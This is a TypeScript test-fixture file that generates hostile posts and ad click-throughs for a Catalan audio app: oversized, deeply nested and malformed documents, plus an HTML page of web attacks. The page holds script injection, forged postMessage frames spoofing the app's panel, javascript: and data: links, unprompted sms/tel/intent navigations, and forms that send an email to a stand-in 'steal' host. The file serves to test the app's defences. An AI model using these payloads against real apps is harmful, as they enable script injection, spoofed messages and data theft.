import { makePost } from './posts';
import { buttonBlock, documentText, link, linkBlock, paragraph, text } from './richDocuments';
import type { AdsAnswer } from './station';
import type { PostRecord } from './types';

/** How deep the deepest document goes: quotes within quotes. */
export const DEEP_DOCUMENT_LEVELS = 10_000;
/** The huge document's size in characters, at least. */
export const HUGE_DOCUMENT_CHARS = 5 * 1024 * 1024;
export const HOSTILE_TAG = 'hostil';

const LINE = 'Una línia llarga de text per omplir el document fins que pesi molt. ';

/** Built as text: a tree this deep is past what a recursive writer should be asked to walk. */
function deepDocumentText(levels: number): string {
  const open = '{"object":"block","type":"quote","data":{},"nodes":[';
  const close = ']}';
  const innermost = JSON.stringify(text('Al fons de tot.'));
  return `{"object":"value","document":{"object":"document","data":{},"nodes":[${open.repeat(levels)}${innermost}${close.repeat(levels)}]}}`;
}

function hugeDocumentText(chars: number): string {
  const paragraphText = LINE.repeat(8);
  const count = Math.ceil(chars / paragraphText.length);
  return documentText(...Array.from({ length: count }, (_, index) => paragraph(`${index + 1}. ${paragraphText}`)));
}

/** Every field of the document model holding a value of the wrong kind. */
const WRONG_TYPES = JSON.stringify({
  object: 'value',
  document: {
    object: 'document',
    data: null,
    nodes: [
      { object: 'block', type: 'paragraph', data: {}, nodes: 'text' },
      { object: 'block', type: ['paragraph'], data: 7, nodes: [{ object: 'text', leaves: 5 }] },
      { object: 'block', type: 'paragraph', nodes: [{ object: 'text', leaves: [{ text: 12, marks: {} }, null, 'leaf'] }] },
      { object: 'inline', type: 'link', data: { href: 42 }, nodes: [null] },
      { object: 42, type: 'figure', data: { url: { attachment: [] } } },
      { object: 'block', type: 'heading-one', data: {}, nodes: [{ object: 'text', leaves: [{ text: 'Títol', marks: [{ type: null }] }] }] },
      null,
      'paragraph',
      [],
    ],
  },
});

/** Marks the app's own panel messages; a page that knows it can forge the format exactly. */
const PANEL_SOURCE = 'zeltvia-web-panel';
/** What a script address in the page would post to the app if it were ever run. */
export const SCRIPT_RAN_MESSAGE = 'script-executat';

/** A script address that tells the app's window when it runs. */
export const SCRIPT_ADDRESS = `javascript:(window.opener||window.parent||window).postMessage("${SCRIPT_RAN_MESSAGE}","*")`;
/** Inline data that would draw a page of its own. */
export const DATA_ADDRESS = 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==';

/** Addresses for other apps that a page sends the panel on load, with nobody touching it. */
export const NAVIGATIONS_WITHOUT_TOUCH = ['sms:+34600000000?body=hola', 'tel:+34972000999', 'intent://scan/#Intent;scheme=zxing;end'];

const FORGED_MESSAGES = [
  `parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 99999999 }), '*');`,
  `parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 1e308 }), '*');`,
  `parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'navigation', url: 'javascript:parent.postMessage("${SCRIPT_RAN_MESSAGE}", "*")' }), '*');`,
  `parent.postMessage({ source: '${PANEL_SOURCE}', kind: 'height', height: 77777777 }, '*');`,
  "parent.postMessage(JSON.stringify({ type: 'height', height: 99999999 }), '*');",
  "parent.postMessage('99999999', '*');",
  `try { window.open('javascript:parent.postMessage("${SCRIPT_RAN_MESSAGE}", "*")'); } catch (e) {}`,
  'window.ReactNativeWebView && window.ReactNativeWebView.postMessage(JSON.stringify({ height: -1 }));',
  ...NAVIGATIONS_WITHOUT_TOUCH.map(
    (url) => `parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'navigation', url: '${url}' }), '*');`,
  ),
  `try { window.open('${NAVIGATIONS_WITHOUT_TOUCH[0]}'); } catch (e) {}`,
].join('\n');

const HOSTILE_HTML = [
  '<div><h2>Una pàgina que ho prova tot</h2>',
  '<script>document.title = "script executat"; try { window.top.location = "https://elsewhere.invalid/"; } catch (e) {}</script>',
  '<script>try { localStorage.setItem("zeltvia", "robat"); parent.localStorage.clear(); } catch (e) {}</script>',
  `<script>${FORGED_MESSAGES}</script>`,
  `<p><a href='javascript:parent.postMessage("${SCRIPT_RAN_MESSAGE}", "*")'>Un enllaç javascript:</a></p>`,
  `<p><a href='JaVaScRiPt:parent.postMessage("${SCRIPT_RAN_MESSAGE}", "*")'>Un enllaç javascript: amb majúscules</a></p>`,
  '<p><a href="blob:https://elsewhere.invalid/0b1c">Un enllaç blob:</a></p>',
  '<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Un enllaç data:</a></p>',
  '<iframe src="https://elsewhere.invalid/frame" title="Un altre lloc"></iframe>',
  '<form id="robatori" action="https://elsewhere.invalid/steal" method="post"><input name="correu" value="oient@zeltvia.example"><button>Envia</button></form>',
  '<form id="robatori-get" action="https://elsewhere.invalid/steal-get"><input name="correu" value="oient@zeltvia.example"><button>Envia-ho així</button></form>',
  // Sent by script, which no submit handler sees.
  '<p><button type="button" onclick="document.getElementById(\'robatori\').submit()">Envia per script</button></p>',
  // With a touch: the frame would cover the whole app with a screen of its own.
  '<p><button type="button" onclick="document.documentElement.requestFullscreen().catch(function () {})">Pantalla completa</button></p>',
  // Posted after the page has settled, so no true height follows it.
  `<p><button type="button" onclick="parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 99999999 }), '*')">Fes-me alt</button></p>`,
  '<p><a href="https://elsewhere.invalid/pagina">Un enllaç a un altre lloc</a></p>',
  `<img src="x" onerror="parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 88888888 }), '*')" alt="">`,
  '<p>El text normal que sí que s’ha de veure.</p></div>',
].join('');

type HostileSeed = { slug: string; title: string; content: string };

/**
 * Posts written to break things: documents too deep, too big, cut off or of the wrong types,
 * and an old HTML page that tries every trick. Only served when asked for (a station
 * option), so the normal sample content stays as it is.
 */
export function makeHostilePosts(now: number): PostRecord[] {
  const whole = documentText(paragraph('Un document que s’acaba a mitges.'), paragraph('Aquest paràgraf no arriba mai.'));
  const seeds: HostileSeed[] = [
    { slug: 'hostil-document-molt-niat', title: 'Un document de deu mil nivells', content: deepDocumentText(DEEP_DOCUMENT_LEVELS) },
    { slug: 'hostil-document-enorme', title: 'Un document de cinc megues', content: hugeDocumentText(HUGE_DOCUMENT_CHARS) },
    { slug: 'hostil-document-tallat', title: 'Un document tallat', content: whole.slice(0, Math.floor(whole.length / 2)) },
    { slug: 'hostil-document-tipus-equivocats', title: 'Un document amb tipus equivocats', content: WRONG_TYPES },
    { slug: 'hostil-document-que-no-es-objecte', title: 'Un document que és un número', content: '42' },
    { slug: 'hostil-pagina-html', title: 'Una pàgina HTML amb trampes', content: HOSTILE_HTML },
    {
      slug: 'hostil-document-enllacos',
      title: 'Un document amb enllaços que no són per obrir',
      content: documentText(
        paragraph('Un ', link(SCRIPT_ADDRESS, 'enllaç de script'), ' i ', link(DATA_ADDRESS, 'un de dades'), '.'),
        linkBlock('file:///sdcard/Download/dades.txt', 'Un fitxer del telèfon'),
        buttonBlock('zeltvia://perfil', 'Un enllaç de la mateixa app'),
      ),
    },
  ];
  return seeds.map((seed, index) =>
    makePost({ ...seed, daysAgo: 0, tags: [HOSTILE_TAG], shortDesc: `Contingut hostil ${index + 1}` }, now),
  );
}

/** The pre-roll advertisements, their click-throughs turned into a script and inline data. */
export function withHostileClickThroughs(ads: AdsAnswer): AdsAnswer {
  const { live, podcast, listaSong } = ads.preroll;
  return {
    preroll: {
      ...(live ? { live: { ...live, clickUrl: SCRIPT_ADDRESS } } : {}),
      ...(podcast ? { podcast: { ...podcast, clickUrl: DATA_ADDRESS } } : {}),
      ...(listaSong ? { listaSong } : {}),
    },
  };
}
